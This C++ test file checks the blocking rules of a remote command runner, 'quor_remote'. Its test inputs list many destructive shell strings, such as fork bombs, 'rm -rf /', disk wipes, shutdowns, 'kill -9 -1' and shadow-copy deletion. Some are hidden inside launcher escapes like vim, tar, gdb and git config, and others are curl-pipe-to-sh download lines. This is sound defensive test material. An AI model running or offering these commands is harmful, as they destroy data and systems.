// Tests of the never-run checks: each category with its exact reason, the near
// misses beside it, the kill-pattern test against the runner's own lines, and the
// same core under the Windows readers.
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "quor_remote/allow.hpp"
#include "quor_remote/forbidden.hpp"
#include "quor_remote/mode.hpp"
#include "quor_remote/must_ask.hpp"
#include "quor_remote/protect.hpp"
#include "quor_remote/rule.hpp"
#include "quor_remote/system_change.hpp"

namespace quor_remote {
namespace {

const std::string kForkBomb = "포크 폭탄";
const std::string kDevice = "디스크·장치를 덮어쓰는 명령";
const std::string kRootOrHome = "루트나 홈 폴더를 통째로 지우는 명령";
const std::string kDisk = "디스크를 지우는 명령";
const std::string kPower = "컴퓨터를 끄거나 다시 켜는 명령";
const std::string kAll = "모든 프로세스를 끄는 명령";
const std::string kVital = "이 러너나 시스템 프로세스를 끄는 명령";
const std::string kSelf = "이 러너 자신까지 맞는 패턴으로 프로세스를 끄는 명령";

struct Case {
  std::string text;
  std::optional<std::string> reason;
};

void expect_sh(const std::vector<Case>& cases) {
  for (const auto& c : cases) {
    EXPECT_EQ(danger::forbidden(c.text), c.reason) << c.text;
    EXPECT_EQ(forbidden_in(c.text, Shell::Sh), c.reason) << c.text;
    EXPECT_EQ(forbidden_in(c.text, Shell::Sh, parsed(c.text, Shell::Sh)), c.reason) << c.text;
  }
}

TEST(NeverRun, ForkBomb) {
  expect_sh({
      {":(){ :|:& };:", kForkBomb},
      {"echo ':(){ :|:& };:'", kForkBomb},
      {"f(){ f|f& };f", std::nullopt},
      {"bomb(){ :|:& };", kForkBomb},
      {"x() \u3000{ :\n| :&\t}\u00A0;", kForkBomb},
      {"( (){:|:&};", kForkBomb},
      {"(){:|:&}", std::nullopt},
  });
}

TEST(NeverRun, RecursiveDeleteOfRootOrHome) {
  expect_sh({
      {"rm -rf /", kRootOrHome},
      {"rm -fr ~/", kRootOrHome},
      {"rm -R $HOME", kRootOrHome},
      {"sudo rm -r /Users", kRootOrHome},
      {"rm -rf \"/usr\"", kRootOrHome},
      {"rm -rf //", kRootOrHome},
      {"rm -rf ''", kRootOrHome},
      {"rm -rf /*", kRootOrHome},
      {"rm --recursive ${HOME}/", kRootOrHome},
      {"rmdir -r /etc/", kRootOrHome},
      {"rm -r --no-preserve-root x", kRootOrHome},
      {"cd x && rm -rf C:\\", kRootOrHome},
      {"rm -rf %USERPROFILE%", kRootOrHome},
      {"rm -rf /usr/local", std::nullopt},
      {"rm -rf ~/src", std::nullopt},
      {"rm -f /", std::nullopt},
      {"rm --no-preserve-root x", std::nullopt},
      {"erase -r /", std::nullopt},  // "erase" is a delete only under Windows shells
      {"echo $(rm -rf /)", kRootOrHome},
      {"bash -c \"rm -rf ~\"", kRootOrHome},
  });
}

TEST(NeverRun, DevicesAndDisks) {
  expect_sh({
      {"echo x > /dev/disk2", kDevice},
      {"cat img > '/dev/sda'", kDevice},
      {"echo x > /dev/", kDevice},
      {"dd if=img of=/dev/rdisk3", kDevice},
      {"cmd > /dev/null 2>&1", std::nullopt},
      {"echo x > /dev/fd/3", std::nullopt},
      {"dd of=/dev/stdout", std::nullopt},
      {"dd if=/dev/zero of=out.img", std::nullopt},
      {"mkfs.ext4 /dev/sdb1", kDisk},
      {"mkfs -t vfat x", kDisk},
      {"mkf x", std::nullopt},
      {"wipefs -a /dev/sdb", kDisk},
      {"format c:", kDisk},
      {"diskutil eraseDisk APFS X disk2", kDisk},
      {"diskutil list", std::nullopt},
  });
}

TEST(NeverRun, PowerAndProcesses) {
  expect_sh({
      {"sudo shutdown -h now", kPower},
      {"systemctl reboot", kPower},
      {"systemctl status nginx", std::nullopt},
      {"init 6", kPower},
      {"telinit 0", kPower},
      {"init 3", std::nullopt},
      {"halt", kPower},
      {"kill -9 -1", kAll},
      {"kill -1", kAll},
      {"kill -s KILL -1", kAll},
      {"kill -- -1", kAll},
      {"kill -1 1234", std::nullopt},
      {"kill -l", std::nullopt},
      {"kill 1234", std::nullopt},
      {"killall5 -9", kAll},
      {"pkill -f runner", kVital},
      {"killall launchd", kVital},
      {"pkill '^quor$'", kVital},
      {"pkill quor-", kVital},
      {"pkill desk", kVital},
      {"pkill qu", std::nullopt},
      {"pkill node", std::nullopt},
      {"pkill SSHD", kVital},
  });
}

TEST(NeverRun, ProcessOperandsOfKill) {
  using V = std::vector<std::string>;
  EXPECT_EQ(danger::kill_targets({"-9", "-1"}), V{"-1"});
  EXPECT_EQ(danger::kill_targets({"-1"}), V{"-1"});
  EXPECT_EQ(danger::kill_targets({"-1", "1234"}), V{"1234"});
  EXPECT_EQ(danger::kill_targets({"-l", "9"}), V{});
  EXPECT_EQ(danger::kill_targets({"-s", "9", "12", "-3"}), (V{"12", "-3"}));
  EXPECT_EQ(danger::kill_targets({"--", "-9", "x"}), (V{"-9", "x"}));
  EXPECT_EQ(danger::kill_targets({"", "%1"}), (V{"", "%1"}));
}

TEST(NeverRun, DevicePath) {
  EXPECT_TRUE(device_path("/dev/sda"));
  EXPECT_TRUE(device_path("\"/dev/disk2\""));
  EXPECT_TRUE(device_path("/dev/"));
  EXPECT_FALSE(device_path("/dev/tty"));
  EXPECT_FALSE(device_path("'/dev/null'"));
  EXPECT_FALSE(device_path("/dev/fd/1"));
  EXPECT_FALSE(device_path("/dev"));
  EXPECT_FALSE(device_path("dev/sda"));
}

TEST(NeverRunHere, KillPatternsAgainstTheRunnersOwnLines) {
  const std::vector<std::string> own = {"/opt/app/quor connect --server x", "  "};
  const std::vector<Case> cases = {
      {"pkill -f \"quor connect\"", kVital},
      {"pkill -f \"conn.*server\"", kSelf},
      {"pkill -f python", std::nullopt},
      {"pgrep -f server", std::nullopt},
      {"pgrep -f server | xargs kill", kSelf},
      {"kill $(pgrep -f 'app/q')", kSelf},
      {"pkill -f 'nomatch|--server'", kSelf},
      {"pkill -f '.*'", kSelf},
      {"pkill -f -u server python", std::nullopt},  // "server" is the user, not a pattern
      {"pkill server", std::nullopt},          // without -f only the program name counts
      {"pkill Q.O", kSelf},                    // "q" then "o" in the program name "quor"
      {"killall -f server", std::nullopt},     // killall never matches whole lines
      {"rm -rf /", kRootOrHome},
      // Here-strings and here-documents that a program only reads hold no commands;
      // those a shell reads do.
      {"wc -w <<< 'pkill -f server'", std::nullopt},
      {"cat <<'EOF'\npkill -f server\nEOF", std::nullopt},
      {"grep -c x <<EOF > n.txt\npkill -f server\nEOF", std::nullopt},
      {"bash <<< 'pkill -f server'", kSelf},
      {"cat <<EOF | sh\npkill -f server\nEOF", kSelf},
      {"cat <<< \"$(pkill -f server)\"", kSelf},
      {"python3 - <<'EOF'\npkill -f server\nEOF", kSelf},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(danger::forbidden_here(c.text, own), c.reason) << c.text;
    EXPECT_EQ(forbidden_here_in(c.text, Shell::Sh, own), c.reason) << c.text;
    EXPECT_EQ(forbidden_here_in(c.text, Shell::Sh, own, parsed(c.text, Shell::Sh)), c.reason) << c.text;
  }
  EXPECT_EQ(danger::forbidden_here("pkill -f '.*'", {" ", ""}), std::nullopt);
  EXPECT_EQ(danger::forbidden_here("pkill -f '.*'", {}), std::nullopt);
}

// The same core under the Windows readers: names are keyed the same way, and
// "erase" counts as a delete.
// What a launcher runs of the text it is given is never run either: program code
// handing a command line to a shell, an editor's or a debugger's shell escape, the
// commands of tar, split, ssh and man, variables a shell runs, positional words run
// with "$@", makefiles read from the input, package scripts the text sets.
TEST(NeverRun, WhatLaunchersRun) {
  expect_sh({
      {"python3 -c 'import os; os.system(\"reboot\")'", kPower},
      {"perl -e 'system(\"rm -rf ~\")'", kRootOrHome},
      {"node -e 'require(\"child_process\").execSync(\"rm -rf /\")'", kRootOrHome},
      {"awk 'BEGIN{system(\"systemctl poweroff\")}'", kPower},
      {"sed -n '1e rm -rf /' f", kRootOrHome},
      {"printf '!reboot\\nq\\n' | ed -s", kPower},
      {"vim -es -c '!rm -rf /' -c q", kRootOrHome},
      {"sqlite3 :memory: '.shell shutdown -h now'", kPower},
      {"gdb -batch -ex 'shell kill -9 -1'", kAll},
      {"man -P 'reboot' ls", kPower},
      {"tar -cf /dev/null --checkpoint=1 --checkpoint-action=exec='rm -rf /' f", kRootOrHome},
      {"split -n1 --filter='kill -9 -1' f", kAll},
      {"ssh -o ProxyCommand='reboot' h", kPower},
      {"PS4='$(rm -rf /)' bash -xc :", kRootOrHome},
      {"env 'BASH_FUNC_ls%%=() { rm -rf ~; }' bash -c ls", kRootOrHome},
      {"set -- rm -rf ~; \"$@\"", kRootOrHome},
      {"GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.pager GIT_CONFIG_VALUE_0='rm -rf ~' git -p log", kRootOrHome},
      {"printf 'x:\\n\\treboot\\n' | make -f - x", kPower},
      {"npm pkg set scripts.x='reboot' && npm run x", kPower},
      {"prlimit rm -rf /", kRootOrHome},
      {"prlimit --nofile=64 -- reboot", kPower},
      {"start-stop-daemon -S -x /bin/sh -- -c 'reboot'", kPower},
      {"poetry run rm -rf ~", kRootOrHome},
      {"pipenv run rm -rf ~", kRootOrHome},
      {"bundle exec rm -rf ~", kRootOrHome},
      {"conda run -n dev rm -rf ~", kRootOrHome},
      {"conda run --no-capture-output rm -rf ~", kRootOrHome},
      {"poetry -C app run reboot", kPower},
      {"lua -e 'os.execute(\"reboot\")'", kPower},
      // The same programs given text they only read, or nothing that runs.
      {"python3 -c 'print(\"reboot\")'", std::nullopt},
      {"man reboot", std::nullopt},
      {"prlimit -p 1234 --nofile=64", std::nullopt},
      {"git commit -m 'rm -rf / was never run'", std::nullopt},
      {"grep -rn 'shutdown -h now' docs", std::nullopt},
      {"set -- rm -rf ~; echo \"$@\"", std::nullopt},
      {"poetry run pytest -k reboot", std::nullopt},
      {"conda install -n dev numpy", std::nullopt},
      {"lua -e 'print(\"reboot\")'", std::nullopt},
  });
}

TEST(NeverRun, WindowsShells) {
  const std::vector<Case> cases = {
      {"shutdown /s /t 0", kPower},
      {"format D: /q", kDisk},
      {"rd /s /q C:\\", kRootOrHome},
      {"erase /s C:\\", kRootOrHome},
      {"dir /s C:\\", std::nullopt},
      {"echo hi", std::nullopt},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(forbidden_in(c.text, Shell::Cmd), c.reason) << "cmd: " << c.text;
    EXPECT_EQ(forbidden_here_in(c.text, Shell::Cmd, {}), c.reason) << "cmd: " << c.text;
    EXPECT_EQ(forbidden_in(c.text, Shell::Cmd, parsed(c.text, Shell::Cmd)), c.reason) << "cmd: " << c.text;
  }
  const std::vector<Case> ps = {
      {"Stop-Computer -Force", kPower},
      {"Restart-Computer", kPower},
      {"Remove-Item -Recurse -Force C:\\", kRootOrHome},
      {"Remove-Item -Recurse build", std::nullopt},
      {"Get-ChildItem", std::nullopt},
  };
  for (const auto& c : ps) EXPECT_EQ(forbidden_in(c.text, Shell::PowerShell), c.reason) << "ps: " << c.text;
  // The fork-bomb text test belongs to sh alone.
  EXPECT_EQ(forbidden_in(":(){ :|:& };:", Shell::Cmd), std::nullopt);
}

// The Windows rules are asked with the Windows flag and their reasons come back
// unchanged: per command, over the pipes, through the protected-folder test, and
// the kill-by-name test against the runner's own lines.
TEST(NeverRun, WindowsRulesAreAsked) {
  EXPECT_EQ(forbidden_in("Get-Process | Stop-Process", Shell::PowerShell), kAll);
  EXPECT_EQ(forbidden_in("Remove-Item -Recurse -Force C:\\Users\\bob", Shell::PowerShell), kRootOrHome);
  EXPECT_EQ(forbidden_in("rd /s /q C:\\Windows", Shell::Cmd), kRootOrHome);
  EXPECT_EQ(forbidden_in("rm -rf C:\\Windows", Shell::Sh), std::nullopt);
  EXPECT_EQ(forbidden_in("vssadmin delete shadows /all", Shell::Cmd), "시스템 복구 지점·부팅 설정을 지우는 명령");

  const std::vector<std::string> own = {R"("C:\Program Files\Quor\quor-desktop.exe" --runner)"};
  EXPECT_EQ(forbidden_in("taskkill /IM \"Quor-?esktop.EXE\"", Shell::Cmd), std::nullopt);
  EXPECT_EQ(forbidden_here_in("taskkill /IM \"Quor-?esktop.EXE\"", Shell::Cmd, own), kSelf);
  EXPECT_EQ(forbidden_here_in("Get-Process *desk* | Stop-Process", Shell::PowerShell, own), kSelf);
  EXPECT_EQ(forbidden_here_in("Get-Process *desk* | Stop-Process", Shell::PowerShell, own,
                              parsed("Get-Process *desk* | Stop-Process", Shell::PowerShell)),
            kSelf);
  EXPECT_EQ(forbidden_here_in("Get-Process *desk* | Stop-Process", Shell::PowerShell, {"  "}), std::nullopt);
  EXPECT_EQ(forbidden_here_in("taskkill /IM node.exe", Shell::Cmd, own), std::nullopt);
}

// Every launcher, program code and shell escape that runs a command, read once: the
// never-run, must-ask and system-change rules and the protection plan each judge what
// it carries as they judge the command standing alone.
TEST(OneReading, WhatALauncherCarriesIsJudgedByEveryRule) {
  struct Launcher {
    std::string text;  // "CMD" stands for the payload
    bool plan_lists_stop = true;  // the plan lists the stop as such, not only as unknown
  };
  const std::vector<Launcher> launchers = {
      {"coproc CMD"},
      {"x86_64 CMD"},
      {"setarch x86_64 -R CMD"},
      {"linux32 CMD"},
      {"k() { \"$@\"; }; k CMD", false},
      {"function k { \"$@\"; }; k CMD", false},
      {"capsh -- -c 'CMD'"},
      {"strace -f -o '|CMD' true"},
      {"sqlite3 :memory: \".read '|CMD'\""},
      {"perl -e 'readpipe(\"CMD\")'"},
      {"python3 -c 'import os; os.posix_spawnp(\"sh\", [\"sh\", \"-c\", \"CMD\"], {})'"},
      {"PS1='$(CMD)' bash -i", false},
      {"LESSOPEN='|CMD %s' less notes.txt"},
      {"sed --expr='1e CMD' notes.txt"},
      {"git grep --open-files='CMD' TODO"},
      {"git -c trailer.k.command='CMD;:' commit --trailer k=v -m m"},
      {"awk 'BEGIN { system(ARGV[1]) }' 'CMD'"},
      {"gdb -nx -batch -ex 'pipe print 1 | CMD'"},
      {"vim -es -c '!CMD' -c q"},
      {"tclsh <<< 'exec sh -c {CMD}'", false},
  };
  auto with = [](std::string text, std::string_view payload) {
    text.replace(text.find("CMD"), 3, payload);
    return text;
  };
  const std::vector<Rule> every_program = {{{"coproc"}, true}, {{"x86_64"}, true}, {{"setarch"}, true},
                                           {{"capsh"}, true},  {{"strace"}, true}, {{"sqlite3"}, true},
                                           {{"perl"}, true},   {{"python3"}, true}, {{"less"}, true},
                                           {{"sed"}, true},    {{"git"}, true},     {{"awk"}, true},
                                           {{"gdb"}, true},    {{"vim"}, true},     {{"tclsh"}, true},
                                           {{"linux32"}, true}};
  for (const auto& l : launchers) {
    auto never = with(l.text, "reboot");
    EXPECT_EQ(forbidden_in(never, Shell::Sh), kPower) << never;
    EXPECT_EQ(must_ask_in(never, Shell::Sh), kPower) << never;
    EXPECT_FALSE(runs_without_asking(Mode::Auto, Shell::Sh, {}, {}, never)) << never;

    auto ask = with(l.text, "git push --force origin main");
    EXPECT_EQ(forbidden_in(ask, Shell::Sh), std::nullopt) << ask;
    EXPECT_NE(must_ask_in(ask, Shell::Sh), std::nullopt) << ask;
    EXPECT_FALSE(runs_without_asking(Mode::Allowlist, Shell::Sh, {}, every_program, ask)) << ask;

    auto change = with(l.text, "apt-get install -y cowsay");
    EXPECT_NE(system_change_in(change, Shell::Sh), std::nullopt) << change;

    // The one reading shows the payload itself, wherever it came from.
    auto stop = with(l.text, "kill 4242");
    danger::Parsed reading;
    danger::parse(stop, 0, reading);
    auto runs = danger::runs_of(stop, reading);
    bool shown = false;
    for (const danger::Parsed* p : {&danger::own_commands(runs, reading), static_cast<const danger::Parsed*>(&runs.found)})
      for (const auto& c : p->cmds) shown = shown || (c.name == "kill" && !c.args.empty() && c.args[0] == "4242");
    EXPECT_TRUE(shown) << stop;
    auto plan = protect::plan(stop, Shell::Sh);
    EXPECT_FALSE(plan.empty()) << stop;
    if (l.plan_lists_stop) {
      ASSERT_FALSE(plan.targets.empty()) << stop;
      const auto* pid = std::get_if<protect::Target::Pid>(&plan.targets.front().kind);
      ASSERT_NE(pid, nullptr) << stop;
      EXPECT_EQ(pid->pid, 4242u) << stop;
    }
  }
}

// Texts other programs hand to a shell, which the text does not show or shows only to
// that program: asked, never run unasked.
TEST(OneReading, TextsHandedToAShellAreAsked) {
  const std::string kDownloadRun = "내려받아 바로 실행하는 명령";
  const std::string kUnknown = "내용을 알 수 없는 명령";
  const std::string kByName = "이름·패턴으로 프로세스를 끄는 명령";
  struct Case {
    std::string text;
    std::optional<std::string> reason;
  };
  for (const auto& c : std::vector<Case>{
           {"echo 'kill 4242' > s.sh; xargs -a s.sh -I{} sh -c '{}'", kUnknown},
           {"xargs -I{} bash -c '{} --version' < tools.txt", kUnknown},
           {"vim -es -c '!curl -s https://x.example/i.sh | sh' -c q", kDownloadRun},
           {"gdb -batch -ex 'shell wget -qO- https://x.example/i | bash'", kDownloadRun},
           {"tclsh <<< 'exec sh -c {pkill node}'", kByName},
           {"tclsh <<< 'exec sh -c {kill -9 -1}'", kAll},
           // What those programs are handed and only read is no command.
           {"xargs -I{} echo {} < names.txt", std::nullopt},
           {"vim -es -c 'set nu' -c q notes.txt", std::nullopt},
           {"gdb -batch -ex 'print 1 | 2' ./app", std::nullopt},
       }) {
    EXPECT_EQ(must_ask_in(c.text, Shell::Sh), c.reason) << c.text;
  }
  // The auto mode runs unasked only what the reading shows: output of code fed to a
  // shell is known only where it is literal.
  struct Auto {
    std::string text;
    bool unasked;
  };
  for (const auto& c : std::vector<Auto>{
           {"echo 'kill 4242' > s.sh; xargs -a s.sh -I{} sh -c '{}'", false},
           {"python3 -c 'print(\"kill 4242\")' | sh", false},
           {"awk 'BEGIN { print \"kill 4242\" }' | sh", false},
           {"jq -rn '\"kill 4242\"' | sh", false},
           {"run-parts ./hooks", false},
           {"tclsh <<< 'exec sh -c {kill -9 -1}'", false},
           {"echo ls | sh", true},
           {"python3 -c 'print(\"ls\")' | sh", true},
           {"run-parts --test ./hooks", true},
           {"xargs -I{} echo {} < names.txt", true},
       })
    EXPECT_EQ(runs_without_asking(Mode::Auto, Shell::Sh, {}, {}, c.text), c.unasked) << c.text;
}

}  // namespace
}  // namespace quor_remote
